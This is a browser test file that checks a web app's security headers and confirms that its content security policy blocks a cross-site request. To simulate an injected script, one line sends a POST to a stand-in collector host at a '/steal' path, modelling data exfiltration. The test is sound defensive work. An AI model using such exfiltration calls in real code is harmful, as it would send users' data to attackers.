/*
 * Loads the app's first screen, checks the security headers on the page response, then tries a
 * cross-site request from inside the page and expects the browser to block it.
 */
import assert from 'node:assert/strict';
import { test } from 'node:test';
import { baseUrl, cspViolations, screenshot } from '../support/browser.ts';
import { sharedBrowser, onPhone } from '../support/journey.ts';
import { eventually } from '../support/waits.ts';

const browser = sharedBrowser();

test("the app's security policy lets it load all it needs, and nothing from elsewhere", async () => {
  await onPhone(browser(), 'security-policy', async ({ page }) => {
    const response = await page.goto(baseUrl());
    const headers = response!.headers();
    // Browsers ignore `frame-ancestors` in a meta tag, so it has to come in the response header.
    assert.match(headers['content-security-policy'] ?? '', /frame-ancestors 'none'/);
    assert.equal(headers['x-content-type-options'], 'nosniff');
    assert.equal(headers['referrer-policy'], 'no-referrer');
    await page.getByText('Ask Vexa about...').first().waitFor({ timeout: 30_000 });
    await screenshot(page, 'security-policy-first-screen');
    // Marks where the app's own violations end, before the request below adds one on purpose.
    const before = cspViolations.length;
    // A script injected into the page could not send anything to another site.
    const sent = await page.evaluate(() =>
      fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      ),
    );
    // A rejected fetch alone proves little, since an unreachable host rejects too; the violation
    // count below tells them apart.
    assert.equal(sent, 'refused');
    // The browser reports the refusal on its console a moment after the request failed.
    await eventually(() => assert.ok(cspViolations.length > before, 'the refusal is the policy, not the network'), {
      timeout: 5_000,
    });
    assert.deepEqual(cspViolations.slice(0, before), [], 'the app itself loads nothing the policy refuses');
  });
});
